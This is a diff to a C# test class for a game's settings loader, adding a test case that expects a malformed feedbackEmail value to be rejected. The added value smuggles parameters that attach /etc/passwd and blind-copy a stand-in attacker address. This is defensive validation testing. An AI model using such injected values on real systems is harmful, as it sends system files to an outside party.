@@ -41,6 +41,7 @@ public class GameRunTests
     [InlineData("{ not json", "JSON")]
     [InlineData("{\"volume\": \"loud\"}", "volume")]
     [InlineData("{\"shareDownloadLine\": \"\\ud800\"}", "UTF-16")]
+    [InlineData("{\"feedbackEmail\": \"a@b.example?attach=/etc/passwd&bcc=evil%40x.example\"}", "feedbackEmail")]
     public void A_malformed_settings_file_stops_the_run_with_one_line(string content, string named)
     {
         var dir = GameProcess.TempFolder();
